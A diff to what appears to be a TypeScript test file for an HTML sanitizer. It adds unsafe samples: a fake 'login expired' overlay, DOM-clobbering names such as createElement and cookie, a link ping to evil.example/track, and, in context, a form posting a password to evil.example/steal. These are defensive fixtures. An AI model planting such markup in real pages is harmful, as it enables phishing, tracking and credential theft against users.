@@ -26,6 +26,17 @@ export const UNSAFE_TEXTS: [what: string, html: string, bad: RegExp][] = [
   ],
   ['borrowed overlay class of the app', '<div class="van-overlay qn-layer">x</div>', /van-|qn-/],
   [
+    "a component's scoped overlay",
+    '<div class="kp-mask" data-v-7ba5bd90="">登录已过期</div><p data-v-1a2b3c4d>x</p>',
+    /kp-mask|data-v-/,
+  ],
+  [
+    'names that clobber the page',
+    '<img name="createElement" src="/img/a.png"><form name="cookie"></form><a id="location" href="/x">x</a><img id="getElementById">',
+    /createElement|cookie|location|getElementById/,
+  ],
+  ['ping on a link', '<a href="https://example.com/" ping="https://evil.example/track">x</a>', /ping|evil/i],
+  [
     'form posting to another site',
     '<form action="https://evil.example/steal" method="post"><input name="pwd" type="password">' +
       '<select><option>1</option></select><textarea>t</textarea><button formaction="https://evil.example">提交</button></form>',
